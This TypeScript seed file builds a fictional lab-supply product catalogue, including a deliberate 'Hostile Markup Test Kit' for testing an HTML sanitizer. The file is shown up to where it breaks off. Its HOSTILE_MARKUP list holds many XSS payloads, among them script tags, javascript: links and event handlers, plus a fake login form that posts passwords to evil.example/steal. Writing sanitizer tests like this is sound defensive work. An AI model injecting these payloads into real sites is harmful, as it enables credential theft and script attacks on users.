// The product catalogue, built from compact tables: categories, subcategories and products with
// their makers, prices, stock, markup and downloads. make-files.ts draws the pictures and writes
// the documents named here; seed.ts stores the rows.

export type PictureKind =
  | 'tube'
  | 'kit'
  | 'plate'
  | 'antibody'
  | 'bottle'
  | 'centrifuge'
  | 'cycler'
  | 'reader'
  | 'microscope'
  | 'incubator'
  | 'tips'
  | 'filter'
  | 'gloves'
  | 'flask'
  | 'cryo'
  | 'service';

/**
 * Product lines refer to a maker by position, so 2 means 'Tarangi Bioreagents'. Inserting or
 * reordering names would silently hand existing products to other makers; a new maker belongs at
 * the end.
 */
export const MAKERS = [
  'Velmora Scientific',
  'Orvinta Instruments',
  'Tarangi Bioreagents',
  'Quillbrook Labware',
  'Sindhuri Cell Systems',
  'Brenmoor Analytics',
  'Kestrova Biotech',
  'Ashvanta Diagnostics',
] as const;

/**
 * Each title is used twice: as the text of the download and, slugified, as the end of its file
 * name. The code 'DS' on the first product gives a Datasheet and a Safety Data Sheet, the second
 * stored as docs/taq-polymerase-master-mix-2x-safety-data-sheet.pdf. Rewording a title therefore
 * also moves the files.
 */
const DOCUMENTS = {
  D: 'Datasheet',
  M: 'User Manual',
  S: 'Safety Data Sheet',
  C: 'Certificate of Analysis',
  B: 'Brochure',
} as const;
/**
 * The docs text of a product line is typed as a plain string, so the compiler does not check its
 * letters. A letter without an entry in DOCUMENTS would make slugify fail on undefined while the
 * module loads.
 */
type DocLetter = keyof typeof DOCUMENTS;

/** name, maker (index into MAKERS), price in INR, quantity in stock, price shown (1/0), key figures, documents. */
type ProductLine = [
  name: string,
  maker: number,
  price: number,
  quantity: number,
  showPrice: 0 | 1,
  figures: string[],
  docs: string,
];

/**
 * What a group's products have in common. The texts are written once here and combined with each
 * product's own line, so an edit changes the description, details or data sheet of the whole
 * group.
 */
interface Group {
  /** null: products that sit directly in the category. */
  subcategory: string | null;
  /**
   * One kind serves the whole group; the products' pictures differ only in the hue that
   * buildProducts works out.
   */
  kind: PictureKind;
  /** Plain-text start of each product's short description. */
  description: string;
  /** Continues "<name> from <maker> ..." in the full details. */
  blurb: string;
  /**
   * Plain text, escaped and turned into a bullet list in the full details, so markup written here
   * would show as characters.
   */
  features: string[];
  /**
   * Labels for the figures of each product line, matched by position: 'Storage' as the third key
   * labels the third figure. A missing figure leaves an empty cell, and a figure beyond the last
   * key does not appear in the table.
   */
  figureKeys: string[];
  /**
   * The order matters beyond display. A product's place in the whole catalogue fixes its catalogue
   * number, its hue and which closing texts it gets, so inserting a line shifts all of these for
   * the products after it.
   */
  products: ProductLine[];
}

interface CategoryTable {
  /**
   * HOSTILE_PRODUCT repeats one of these names, and one subcategory, as literal text. Renaming
   * either here means changing it there as well.
   */
  name: string;
  groups: Group[];
}

/**
 * Texts are written plainly, with signs such as & and < as they are, because the functions that
 * build HTML escape them. Product names must stay distinct even after slugify, since the slug
 * names both picture and documents and two equal slugs would share files. Give each line at least
 * two figures, as the short description quotes the first two. Names that also occur in NO_PICTURE
 * or BROKEN_PICTURE are matched by exact spelling, so rename them in both places.
 */
const TABLES: CategoryTable[] = [
  {
    name: 'Reagents & Kits',
    groups: [
      {
        subcategory: 'PCR & qPCR Reagents',
        kind: 'tube',
        description: 'Amplification reagent for routine and real-time PCR.',
        blurb: 'gives fast, specific amplification with low background, from a single tube.',
        features: [
          'Hot-start chemistry keeps primer-dimers down',
          'Room-temperature set-up',
          'Lot-to-lot tested on human genomic DNA',
        ],
        figureKeys: ['Format', 'Pack size', 'Storage'],
        products: [
          [
            'Taq Polymerase Master Mix 2X',
            2,
            6500,
            120,
            1,
            ['Ready-to-use 2X mix', '500 x 50 µl reactions', '-20 °C'],
            'DS',
          ],
          [
            'SYBR Green qPCR Master Mix',
            2,
            11800,
            60,
            1,
            ['2X mix with passive reference dye', '500 x 20 µl reactions', '-20 °C, protect from light'],
            'DSC',
          ],
          [
            'Hot-Start High-Fidelity DNA Polymerase',
            0,
            14200,
            35,
            0,
            ['Enzyme with 5X reaction buffer', '200 units', '-20 °C'],
            'D',
          ],
          [
            'One-Step RT-qPCR Kit',
            7,
            18900,
            25,
            1,
            ['Reverse transcriptase and polymerase in one mix', '200 x 20 µl reactions', '-20 °C'],
            'DMS',
          ],
        ],
      },
      {
        subcategory: 'Nucleic Acid Extraction Kits',
        kind: 'kit',
        description: 'Spin-column kit for clean nucleic acid in under an hour.',
        blurb: 'purifies nucleic acid on silica spin columns, without phenol or chloroform.',
        features: [
          'Ready for PCR, sequencing and cloning',
          'Colour-coded buffers',
          'Columns fit every microcentrifuge',
        ],
        figureKeys: ['Sample', 'Preps per kit', 'Typical yield'],
        products: [
          [
            'Genomic DNA Spin Column Kit',
            2,
            9800,
            80,
            1,
            ['Blood, tissue, cultured cells', '50 preps', 'Up to 30 µg'],
            'DM',
          ],
          [
            'Plasmid Miniprep Kit',
            0,
            7200,
            140,
            1,
            ['1-5 ml bacterial culture', '100 preps', 'Up to 25 µg'],
            'DMS',
          ],
          ['Total RNA Isolation Kit', 2, 13400, 40, 0, ['Cells and tissue', '50 preps', 'Up to 100 µg'], 'M'],
          [
            'Viral RNA Extraction Kit',
            7,
            15600,
            0,
            1,
            ['Swab medium, serum, plasma', '50 preps', 'Ready for RT-qPCR'],
            '',
          ],
        ],
      },
      {
        subcategory: 'ELISA Kits',
        kind: 'plate',
        description: 'Sandwich ELISA kit in a ready-coated 96-well plate.',
        blurb: 'measures its target in serum, plasma and culture supernatant with a ready-coated plate.',
        features: ['All reagents in the box', 'Results in about 4 hours', 'Standard curve included'],
        figureKeys: ['Sensitivity', 'Range', 'Sample volume'],
        products: [
          ['Human IL-6 ELISA Kit', 7, 24500, 18, 1, ['< 2 pg/ml', '3.1-300 pg/ml', '100 µl'], 'DMC'],
          ['Human TNF-alpha ELISA Kit', 7, 24500, 12, 1, ['< 4 pg/ml', '7.8-500 pg/ml', '100 µl'], 'DM'],
          ['Mouse IgG ELISA Kit', 2, 19800, 9, 0, ['< 1 ng/ml', '1.5-100 ng/ml', '50 µl'], 'D'],
        ],
      },
      {
        subcategory: 'Antibodies',
        kind: 'antibody',
        description: 'Validated antibody for western blot and immunostaining.',
        blurb: 'is validated for western blot, immunocytochemistry and flow cytometry.',
        features: [
          'Affinity purified',
          'Validated on knock-down lysates',
          'Supplied with a recommended dilution table',
        ],
        figureKeys: ['Host', 'Clonality', 'Applications'],
        products: [
          ['Anti-GAPDH Monoclonal Antibody', 2, 16200, 30, 1, ['Mouse', 'Monoclonal', 'WB, ICC, IHC'], 'DC'],
          ['Anti-beta-Actin Antibody', 2, 15400, 22, 1, ['Rabbit', 'Polyclonal', 'WB, ICC'], 'D'],
          ['Goat Anti-Rabbit IgG HRP Conjugate', 0, 8900, 45, 0, ['Goat', 'Polyclonal', 'WB, ELISA'], ''],
        ],
      },
      {
        subcategory: 'Buffers & Chemicals',
        kind: 'bottle',
        description: 'Molecular biology grade, free of DNase and RNase.',
        blurb: 'is made in a clean room and filtered, free of DNase, RNase and protease.',
        features: ['Certified nuclease-free', 'Batch certificate with every lot', 'Long shelf life'],
        figureKeys: ['Grade', 'Volume or weight', 'Shelf life'],
        products: [
          ['10X PBS Buffer, pH 7.4', 0, 2400, 300, 1, ['Molecular biology', '1 litre', '24 months'], 'S'],
          ['TAE Buffer 50X', 0, 3100, 210, 1, ['Molecular biology', '1 litre', '24 months'], 'SC'],
          ['Agarose, Molecular Biology Grade', 2, 5600, 95, 1, ['Low EEO', '100 g', '36 months'], 'DS'],
          [
            'Prestained Protein Ladder',
            2,
            7800,
            50,
            0,
            ['10-250 kDa, 12 bands', '2 x 250 µl', '12 months at -20 °C'],
            'D',
          ],
        ],
      },
    ],
  },
  {
    name: 'Lab Instruments',
    groups: [
      {
        subcategory: 'Centrifuges',
        kind: 'centrifuge',
        description: 'Benchtop centrifuge with brushless drive and lid lock.',
        blurb: 'spins quietly on a brushless motor, with an automatic lid lock and imbalance stop.',
        features: ['Brushless, maintenance-free drive', 'Automatic rotor recognition', 'Two-year warranty'],
        figureKeys: ['Maximum speed', 'Capacity', 'Power'],
        products: [
          [
            'Micro Centrifuge 15K',
            1,
            98500,
            7,
            1,
            ['15,000 rpm (21,100 x g)', '24 x 1.5/2.0 ml', '230 V, 50 Hz'],
            'DM',
          ],
          [
            'Refrigerated Benchtop Centrifuge',
            1,
            425000,
            2,
            0,
            ['18,000 rpm, -10 to 40 °C', '4 x 100 ml swing-out', '230 V, 50 Hz'],
            'DMB',
          ],
          [
            'Mini Spin Centrifuge',
            5,
            18500,
            25,
            1,
            ['6,000 rpm', '8 x 1.5 ml, PCR strips', '12 V adapter'],
            'M',
          ],
        ],
      },
      {
        subcategory: 'Thermal Cyclers',
        kind: 'cycler',
        description: 'Thermal cycler with a gradient block and touch screen.',
        blurb: 'runs fast, uniform cycling with a heated lid and a programmable gradient.',
        features: [
          'Colour touch screen with protocol library',
          'USB and network export',
          'Block uniformity of ± 0.2 °C',
        ],
        figureKeys: ['Block', 'Ramp rate', 'Gradient'],
        products: [
          [
            'Gradient Thermal Cycler 96',
            1,
            385000,
            4,
            1,
            ['96 x 0.2 ml', '5 °C/s', '12-column, 30-100 °C'],
            'DMB',
          ],
          [
            'Real-Time PCR System 48',
            5,
            1250000,
            1,
            0,
            ['48 x 0.1 ml, 4 colours', '4 °C/s', 'Not available'],
            'DM',
          ],
          ['Compact Thermal Cycler 16', 5, 145000, 6, 1, ['16 x 0.2 ml', '3 °C/s', 'None'], 'D'],
        ],
      },
      {
        subcategory: 'Optical Readers',
        kind: 'reader',
        description: 'Optical reader for nucleic acid, protein and cell density.',
        blurb: 'reads concentration and purity in seconds, with results stored on the instrument.',
        features: [
          'No cuvettes needed for micro-volumes',
          'Built-in methods for DNA, RNA and protein',
          'Exports to CSV and PDF',
        ],
        figureKeys: ['Wavelength range', 'Sample volume', 'Detection limit'],
        products: [
          [
            'Micro-Volume UV-Vis Photometer',
            5,
            315000,
            3,
            1,
            ['190-850 nm', '1-2 µl', '2 ng/µl dsDNA'],
            'DMB',
          ],
          [
            'Microplate Reader',
            5,
            560000,
            2,
            0,
            ['230-1000 nm', '96- and 384-well plates', 'OD 0.003'],
            'DM',
          ],
          ['Fluorometer Q', 5, 145000, 5, 1, ['Blue and red channels', '1-20 µl', '10 pg/µl dsDNA'], 'D'],
        ],
      },
      {
        subcategory: 'Microscopes',
        kind: 'microscope',
        description: 'Research microscope with LED illumination and camera port.',
        blurb: 'gives bright, even LED illumination and a camera port for documentation.',
        features: ['Long-life LED light source', 'Infinity-corrected optics', 'Camera adapter included'],
        figureKeys: ['Optics', 'Magnification', 'Illumination'],
        products: [
          [
            'Inverted Phase Contrast Microscope',
            1,
            275000,
            3,
            1,
            ['Infinity-corrected, phase contrast', '40x-400x', '3 W LED'],
            'DM',
          ],
          [
            'Trinocular Fluorescence Microscope',
            1,
            690000,
            1,
            0,
            ['Infinity-corrected, 3 filter cubes', '40x-1000x', 'LED, 3 channels'],
            'DMB',
          ],
          ['Stereo Zoom Microscope', 3, 68000, 9, 1, ['Zoom 0.7x-4.5x', '7x-45x', 'Ring LED'], 'M'],
        ],
      },
      {
        subcategory: 'Incubators & Shakers',
        kind: 'incubator',
        description: 'Temperature-controlled incubation with a clear display.',
        blurb: 'holds temperature steadily with a microprocessor controller and alarm.',
        features: ['Over-temperature protection', 'Door-open alarm', 'Data logging over USB'],
        figureKeys: ['Temperature range', 'Capacity', 'Uniformity'],
        products: [
          [
            'CO2 Incubator 170 L',
            1,
            585000,
            2,
            1,
            ['Ambient +5 to 50 °C, 0-20 % CO2', '170 litres', '± 0.3 °C'],
            'DMB',
          ],
          [
            'Orbital Shaker Incubator',
            3,
            236000,
            4,
            1,
            ['Ambient +5 to 60 °C, 30-300 rpm', '12 x 250 ml flasks', '± 0.5 °C'],
            'DM',
          ],
          [
            'Dry Bath Incubator',
            3,
            26500,
            18,
            1,
            ['Ambient +5 to 100 °C', '2 blocks, 24 x 1.5 ml each', '± 0.3 °C'],
            '',
          ],
        ],
      },
    ],
  },
  {
    name: 'Consumables',
    groups: [
      {
        subcategory: 'Pipette Tips',
        kind: 'tips',
        description: 'Pipette tips that fit all common pipettes.',
        blurb: 'fits all common single- and multi-channel pipettes, with a tight seal and no leaks.',
        features: [
          'Certified free of DNase, RNase and pyrogens',
          'Graduated for easy reading',
          'Recyclable racks',
        ],
        figureKeys: ['Volume', 'Pack', 'Sterile'],
        products: [
          [
            'Filter Tips 10 µl, Racked',
            3,
            4200,
            600,
            1,
            ['0.1-10 µl', '10 racks x 96 tips', 'Yes, irradiated'],
            'D',
          ],
          ['Universal Tips 200 µl, Bulk', 3, 1800, 1500, 1, ['2-200 µl', '1,000 tips in a bag', 'No'], ''],
          [
            'Low-Retention Tips 1000 µl',
            3,
            5200,
            420,
            0,
            ['100-1000 µl', '8 racks x 96 tips', 'Yes, irradiated'],
            'DC',
          ],
        ],
      },
      {
        subcategory: 'Tubes & Plates',
        kind: 'tube',
        description: 'Polypropylene tubes and plates for everyday lab work.',
        blurb: 'is moulded from virgin polypropylene, clear and resistant to common solvents.',
        features: ['Autoclavable', 'Leak-proof lids', 'Writable frosted surfaces'],
        figureKeys: ['Volume', 'Pack', 'Temperature range'],
        products: [
          ['Microcentrifuge Tubes 1.5 ml', 3, 1600, 900, 1, ['1.5 ml', '500 tubes', '-80 to 121 °C'], ''],
          [
            'PCR Plates 96-Well, Skirted',
            3,
            6900,
            260,
            1,
            ['0.2 ml per well', '25 plates', '-20 to 100 °C'],
            'D',
          ],
          ['Conical Tubes 50 ml', 0, 3400, 480, 1, ['50 ml', '500 tubes, racked', '-80 to 121 °C'], 'C'],
        ],
      },
      {
        subcategory: 'Filtration',
        kind: 'filter',
        description: 'Membrane filtration for sterile media and clear samples.',
        blurb: 'removes particles and microbes with a low-binding membrane.',
        features: ['Low protein binding', 'Individually packed, sterile', 'Lot certificate included'],
        figureKeys: ['Membrane', 'Pore size', 'Pack'],
        products: [
          ['Syringe Filters 0.22 µm PES', 4, 5800, 350, 1, ['PES, 25 mm', '0.22 µm', '100 filters'], 'DC'],
          ['Vacuum Filter Units 500 ml', 4, 9400, 120, 0, ['PES', '0.22 µm', '12 units'], 'D'],
          [
            'Centrifugal Concentrators 10 kDa',
            4,
            12600,
            75,
            1,
            ['Regenerated cellulose', '10 kDa cut-off', '24 devices'],
            'DM',
          ],
        ],
      },
      {
        subcategory: 'Gloves & Safety',
        kind: 'gloves',
        description: 'Protective wear for daily lab work.',
        blurb: 'keeps hands, eyes and clothing safe during routine bench work.',
        features: [
          'Tested to laboratory safety norms',
          'Comfortable for long shifts',
          'Available in all common sizes',
        ],
        figureKeys: ['Material', 'Sizes', 'Pack'],
        products: [
          [
            'Nitrile Examination Gloves',
            6,
            950,
            2000,
            1,
            ['Nitrile, powder-free', 'S, M, L, XL', '100 gloves'],
            'S',
          ],
          ['Lab Coat, Disposable', 6, 2200, 300, 1, ['Polypropylene', 'M, L, XL', '10 coats'], ''],
          ['Face Shield, Anti-Fog', 6, 1450, 180, 0, ['PET visor', 'One size', '5 shields'], ''],
        ],
      },
    ],
  },
  {
    name: 'Cell Culture',
    groups: [
      {
        subcategory: 'Media & Supplements',
        kind: 'bottle',
        description: 'Cell culture medium and supplements, tested for sterility and endotoxin.',
        blurb: 'is made and filled aseptically and tested for sterility, mycoplasma and endotoxin.',
        features: ['Endotoxin below 0.5 EU/ml', 'Tested on several cell lines', 'Certificate with every lot'],
        figureKeys: ['Formulation', 'Volume', 'Storage'],
        products: [
          [
            'DMEM High Glucose',
            4,
            1900,
            420,
            1,
            ['4.5 g/l glucose, L-glutamine, phenol red', '500 ml', '2-8 °C'],
            'DSC',
          ],
          [
            'RPMI 1640 Medium',
            4,
            1850,
            380,
            1,
            ['L-glutamine, sodium bicarbonate', '500 ml', '2-8 °C'],
            'DC',
          ],
          [
            'Penicillin-Streptomycin 100X',
            4,
            1400,
            260,
            1,
            ['10,000 U/ml penicillin, 10 mg/ml streptomycin', '100 ml', '-20 °C'],
            'SC',
          ],
          ['L-Glutamine 200 mM', 4, 950, 240, 0, ['200 mM in saline', '100 ml', '-20 °C'], 'C'],
        ],
      },
      {
        subcategory: 'Sera',
        kind: 'bottle',
        description: 'Animal serum from traceable origin, filtered three times.',
        blurb: 'comes from traceable origin, filtered three times through 0.1 µm membranes.',
        features: ['Growth-promotion tested', 'Low haemoglobin', 'Certificate of origin with every lot'],
        figureKeys: ['Origin', 'Volume', 'Treatment'],
        products: [
          [
            'Fetal Bovine Serum, Qualified',
            4,
            32500,
            40,
            1,
            ['South America', '500 ml', 'Sterile filtered'],
            'DC',
          ],
          [
            'Horse Serum, Heat Inactivated',
            4,
            18900,
            15,
            0,
            ['New Zealand', '500 ml', 'Heat inactivated at 56 °C'],
            'C',
          ],
        ],
      },
      {
        subcategory: 'Culture Vessels',
        kind: 'flask',
        description: 'Tissue-culture treated vessels for adherent cells.',
        blurb: 'has a tissue-culture treated surface for even attachment and growth of adherent cells.',
        features: ['Optically clear polystyrene', 'Sterile, non-pyrogenic', 'Vented caps where it matters'],
        figureKeys: ['Growth area', 'Surface', 'Pack'],
        products: [
          [
            'T-75 Cell Culture Flasks',
            3,
            6400,
            200,
            1,
            ['75 cm²', 'TC treated, vented cap', '100 flasks'],
            'D',
          ],
          ['6-Well Culture Plates', 3, 5900, 150, 1, ['9.5 cm² per well', 'TC treated', '50 plates'], 'D'],
          ['Petri Dishes 90 mm', 3, 2600, 500, 1, ['63.6 cm²', 'Untreated', '500 dishes'], ''],
        ],
      },
      {
        subcategory: 'Cryopreservation',
        kind: 'cryo',
        description: 'Safe long-term storage of cells at low temperature.',
        blurb: 'keeps cells viable through freezing, storage and thawing.',
        features: [
          'Leak-proof in liquid nitrogen vapour',
          'Writable and barcoded',
          'Tested for cell recovery',
        ],
        figureKeys: ['Use', 'Temperature', 'Pack'],
        products: [
          [
            'Cryovials 2 ml, Self-Standing',
            3,
            3900,
            320,
            1,
            ['Storage of cell stocks', 'Down to -196 °C (vapour phase)', '500 vials'],
            'D',
          ],
          [
            'Cell Freezing Medium',
            4,
            6700,
            60,
            0,
            ['Serum-free, with DMSO', 'Store at 2-8 °C', '50 ml'],
            'DSC',
          ],
          [
            'Controlled-Rate Freezing Container',
            5,
            8200,
            35,
            1,
            ['Freezing at -1 °C per minute', 'In a -80 °C freezer', '1 container, 18 vials'],
            'M',
          ],
        ],
      },
    ],
  },
  {
    name: 'Services',
    groups: [
      {
        subcategory: null,
        kind: 'service',
        description: 'Service by Kestrova engineers and scientists, at your site or ours.',
        blurb: 'is delivered by trained Kestrova engineers and application scientists.',
        features: [
          'Scheduled at a time that suits the lab',
          'Written report after every visit',
          'Covers instruments of every brand we sell',
        ],
        figureKeys: ['Where', 'Turnaround', 'Includes'],
        products: [
          [
            'Instrument Calibration Visit',
            6,
            12500,
            50,
            1,
            ['At your site', 'Within 7 working days', 'Calibration certificate'],
            'B',
          ],
          [
            'Annual Maintenance Contract',
            6,
            85000,
            20,
            0,
            ['At your site', 'Two preventive visits a year', 'Parts and labour'],
            'B',
          ],
          [
            'Sanger Sequencing Service',
            6,
            450,
            1000,
            1,
            ['Kestrova lab, Lucknow', '2 working days', 'Chromatogram and sequence files'],
            'D',
          ],
          [
            'Hands-On qPCR Training Workshop',
            6,
            9500,
            24,
            1,
            ['Kestrova training centre', '2 days', 'Course material and certificate'],
            'B',
          ],
        ],
      },
    ],
  },
];

/**
 * Kept as the data gives it, even when the path is no file at all: the markup test product has a
 * download whose path is a javascript: link.
 */
export interface SeedDownload {
  upload_title: string;
  /** A path under /files/ or an absolute address. */
  upload_path: string;
}

/**
 * Mixes plain text and HTML: full_details and technichal_specifications hold markup, while the
 * names and item_description are plain text that a page has to escape. The field names, spelling
 * included, are what readers of PRODUCTS rely on.
 */
export interface SeedProduct {
  /**
   * Made from the item name by slugify, so renaming a product also changes its picture and
   * document paths.
   */
  slug: string;
  category: string;
  /**
   * Null for products that sit directly in their category, as those under 'Services' do.
   */
  subcategory: string | null;
  item_name: string;
  /**
   * The maker's name, already looked up. It need not be in MAKERS: the markup test product carries
   * a name of its own.
   */
  company_name: string;
  /** A path under /files/, an absolute address, null or "". */
  icon_image: string | null;
  /**
   * The group's description followed by the first two figures. It can hold a bare less-than sign,
   * as in "< 2 pg/ml" for the IL-6 kit.
   */
  item_description: string;
  /**
   * HTML. For products from TABLES the inserted texts are escaped; the markup test product puts
   * its raw markup here.
   */
  full_details: string;
  /**
   * HTML as well: a table of the group's figure keys with this product's values, followed by a
   * short note.
   */
  technichal_specifications: string;
  /**
   * Zero occurs, as for the 'Viral RNA Extraction Kit', so code that reads this must not take 0
   * for a missing value.
   */
  available_quantity: number;
  /**
   * False only marks the price as one not to show; inr_price is still filled in, so whoever serves
   * the product has to act on this flag.
   */
  show_price: boolean;
  inr_price: number;
  /**
   * In the order of the letters in the product's docs text, and empty when that text is empty.
   */
  downloads: SeedDownload[];
  /** What make-files.ts draws for the product; absent when the product has no picture of its own. */
  picture?: { kind: PictureKind; hue: number };
}

/**
 * Content for one generated file. The path is the download's own upload_path, so the link in the
 * product and the file written for it agree.
 */
export interface SeedDocument {
  path: string;
  title: string;
  lines: string[];
}

/**
 * Turns a title into a lower-case name for paths, using only a-z, 0-9 and single hyphens. 'Filter
 * Tips 10 µl, Racked' becomes filter-tips-10-ul-racked, and '10X PBS Buffer, pH 7.4' becomes
 * 10x-pbs-buffer-ph-7-4. Different titles can end up equal, because punctuation is lost, and a
 * text without Latin letters or digits gives an empty slug.
 */
export function slugify(text: string): string {
  // The order of the steps counts. Lower-casing comes first because the filter keeps only small
  // letters, and the micro sign must be replaced before the filter, or "10 µl" would shrink to
  // 10-l. Hyphens at the ends are trimmed last, since the filter creates them, for example from a
  // closing bracket.
  return text
    .toLowerCase()
    .replace(/µ/g, 'u')
    .replace(/[^a-z0-9]+/g, '-')
    .replace(/^-+|-+$/g, '');
}

/**
 * For text placed between tags or inside double-quoted attributes. Single quotes stay as they are,
 * so the result does not suit a single-quoted attribute. Call it once per text: a second pass
 * would escape the entities of the first.
 */
function escapeHtml(text: string): string {
  // The ampersand has to go first; replaced later, it would also hit the ampersands of the
  // entities just written, and a less-than sign would appear on the page as its entity's letters.
  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');
}

/**
 * Builds the long HTML text from the product's name and maker and the group's blurb and features.
 * The index is the product's running number in the catalogue; it supplies the catalogue number and
 * picks one of two ordering sections.
 */
function fullDetails(line: ProductLine, group: Group, index: number): string {
  const [name, maker] = line;
  // Name, maker and blurb form one sentence, which is why a blurb starts with a verb in small
  // letters and ends with a full stop.
  const parts = [
    `<p><strong>${escapeHtml(name)}</strong> from ${escapeHtml(MAKERS[maker])} ${escapeHtml(group.blurb)}</p>`,
    `<ul>${group.features.map((f) => `<li>${escapeHtml(f)}</li>`).join('')}</ul>`,
  ];
  // Indexes 0, 3, 6 and so on get a heading with a numbered list, the others a single paragraph
  // with a line break, so the catalogue contains both forms of markup. The catalogue number is
  // 1000 plus the index in either branch: index 0 reads KV-1000 and index 8 reads KV-1008. Keep
  // the two branches in step when the numbering changes.
  if (index % 3 === 0) {
    parts.push(
      '<h4>Ordering</h4>',
      `<ol><li>Quote catalogue number <strong>KV-${String(1000 + index)}</strong>.</li>` +
        '<li>Send the order to your Kestrova field representative.</li><li>Delivery within 5 to 10 working days.</li></ol>',
    );
  } else {
    parts.push(
      `<p>Catalogue number <strong>KV-${String(1000 + index)}</strong>.<br>Delivered across India within 5 to 10 working days.</p>`,
    );
  }
  // Fixed markup, the same for each product, so it is not escaped.
  parts.push('<p>Questions? See <a href="https://kestrova.example/support">Kestrova support</a>.</p>');
  return parts.join('\n');
}

/**
 * Builds the specification table and picks its closing note by the index, italic for even and bold
 * for odd numbers. Together with the choice by threes in fullDetails, the combination of forms
 * repeats after six products.
 */
function technicalSheet(line: ProductLine, group: Group, index: number): string {
  // The rows follow the group's keys, not the product's figures, so products of one group share
  // the same rows in the same order. Element 5 of the line is its list of figures; a gap there
  // becomes an empty cell and not the word "undefined".
  const rows = group.figureKeys
    .map((key, i) => `<tr><td>${escapeHtml(key)}</td><td>${escapeHtml(line[5][i] ?? '')}</td></tr>`)
    .join('');
  const note =
    index % 2 === 0
      ? '<p><em>Technical data may change without notice.</em></p>'
      : '<p><b>Made in India.</b></p>';
  return `<table><thead><tr><th>Parameter</th><th>Value</th></tr></thead><tbody>${rows}</tbody></table>\n${note}`;
}

// A few products deliberately lack a picture, and one points at a file that does not exist,
// so that the app's fallback picture gets shown.
const NO_PICTURE: Record<string, null | ''> = {
  'Goat Anti-Rabbit IgG HRP Conjugate': null,
  'Lab Coat, Disposable': '',
  'Annual Maintenance Contract': null,
};
/**
 * The product name must match a line in TABLES exactly. If that line is renamed alone,
 * buildProducts quietly gives the product an ordinary picture and this path is no longer used.
 */
export const BROKEN_PICTURE = {
  product: 'Fluorometer Q',
  path: 'products/fluorometer-q-retired-model.jpg',
} as const;

/**
 * Also the source of the test product's slug, hostile-markup-test-kit, and of its PDF path, so
 * changing the name moves both.
 */
export const HOSTILE_PRODUCT_NAME = 'Hostile Markup Test Kit';

/** Harmless formatting first (it must survive cleaning), then every trick the app's cleaner must remove. */
const HOSTILE_MARKUP = [
  '<p>Harmless paragraph with <strong>bold</strong>, <b>bold</b> and <em>italic</em> text.</p>',
  '<ul><li>Safe list item one</li><li>Safe list item two</li></ul>',
  '<table><tr><th>Key</th><th>Value</th></tr><tr><td>Safe cell</td><td>42</td></tr></table>',
  '<p><a href="https://kestrova.example/safe">A safe https link</a></p>',
  "<script>alert('script')</script>",
  "<SCRIPT>alert('upper-case script')</SCRIPT>",
  "<scr<script>ipt>alert('nested script')</scr</script>ipt>",
  '<script src="https://evil.example/x.js"></script>',
  '<svg><script>alert(\'svg script\')</script><circle r="5" onload="alert(\'svg onload\')"/></svg>',
  '<img src="x" onerror="alert(\'img onerror\')">',
  '<body onload="alert(\'body onload\')">',
  '<p onclick="alert(\'onclick\')">Paragraph with a click handler</p>',
  '<a href="javascript:alert(\'javascript link\')">javascript: link</a>',
  '<a href="JaVaScRiPt:alert(\'mixed case\')">Mixed-case javascript: link</a>',
  '<a href="&#106;avascript:alert(\'entity\')">Entity-encoded javascript: link</a>',
  '<a href=" javascript:alert(\'leading space\')">javascript: link with a leading space</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgnZGF0YScpPC9zY3JpcHQ+">data: link</a>',
  '<a href="vbscript:msgbox(\'vbscript\')">vbscript: link</a>',
  '<img src="javascript:alert(\'img javascript\')">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KCdkYXRhIHN2ZycpIi8+">',
  '<iframe srcdoc="<script>alert(\'srcdoc\')</script>"></iframe>',
  '<iframe src="javascript:alert(\'iframe\')"></iframe>',
  '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Sign in again</button></form>',
  '<object data="javascript:alert(\'object\')"></object>',
  '<embed src="javascript:alert(\'embed\')">',
  '<style>body { background: url("javascript:alert(\'style tag\')"); display: none; }</style>',
  '<div style="background:url(javascript:alert(\'inline style\'))">Div with a background style</div>',
  '<svg><a xlink:href="javascript:alert(\'svg xlink\')"><text x="0" y="15">SVG link</text></a></svg>',
  '<svg><animate onbegin="alert(\'svg animate\')" attributeName="x" dur="1s"/></svg>',
  '<svg><foreignObject><img src=x onerror="alert(\'foreignObject\')"></foreignObject></svg>',
  '<noscript><p title="</noscript><img src=x onerror=alert(\'noscript\')>"></p></noscript>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="javascript:alert(\'base\')//">',
  '<link rel="stylesheet" href="javascript:alert(\'link\')">',
  '<div><p>Unclosed <b>bold <i>and italic</div></p>',
  '<math><mtext><table><mglyph><style><img src=x onerror="alert(\'mathml\')"></style></mglyph></table></mtext></math>',
].join('\n');

/**
 * Written out by hand instead of as a line in TABLES, because fullDetails and technicalSheet would
 * escape the markup and leave nothing to test. The same markup fills both HTML fields, while the
 * script element in item_description checks that plain text is shown as text. It has no picture
 * entry, and its icon is a javascript: link. Of the two downloads only the second is a file path,
 * so only that one gets a document. Texts here must stay raw: escaping them would make the test
 * meaningless.
 */
const HOSTILE_PRODUCT: SeedProduct = {
  slug: slugify(HOSTILE_PRODUCT_NAME),
  category: 'Reagents & Kits',
  subcategory: 'ELISA Kits',
  item_name: HOSTILE_PRODUCT_NAME,
  company_name: 'Kestrova QA',
  icon_image: 'javascript:alert(1)',
  item_description:
    'Test product whose texts hold hostile markup. <script>alert("plain text")</script> must show as text.',
  full_details: HOSTILE_MARKUP,
  technichal_specifications: HOSTILE_MARKUP,
  available_quantity: 1,
  show_price: true,
  inr_price: 1,
  downloads: [
    { upload_title: 'Open me (javascript: link)', upload_path: "javascript:alert('download')" },
    {
      upload_title: 'Datasheet (safe PDF)',
      upload_path: `docs/${slugify(HOSTILE_PRODUCT_NAME)}-datasheet.pdf`,
    },
  ],
};

/**
 * Flattens the nested tables into one list of finished products. Category and group supply the
 * shared values, the product line its own, and fullDetails and technicalSheet turn them into HTML.
 */
function buildProducts(): SeedProduct[] {
  const list: SeedProduct[] = [];
  // Runs on across groups and categories and is never reset. The first group has four products, 0
  // to 3, so the 'Genomic DNA Spin Column Kit' that opens the second group has index 4 and
  // catalogue number KV-1004.
  let index = 0;
  for (const table of TABLES) {
    for (const group of table.groups) {
      for (const line of group.products) {
        // The names follow the order of the ProductLine tuple. Price and quantity are both
        // numbers, so the compiler would not notice the two being swapped in a line.
        const [name, maker, price, quantity, showPrice, figures, docs] = line;
        // Worked out once and used for the product, its picture and its documents, which keeps the
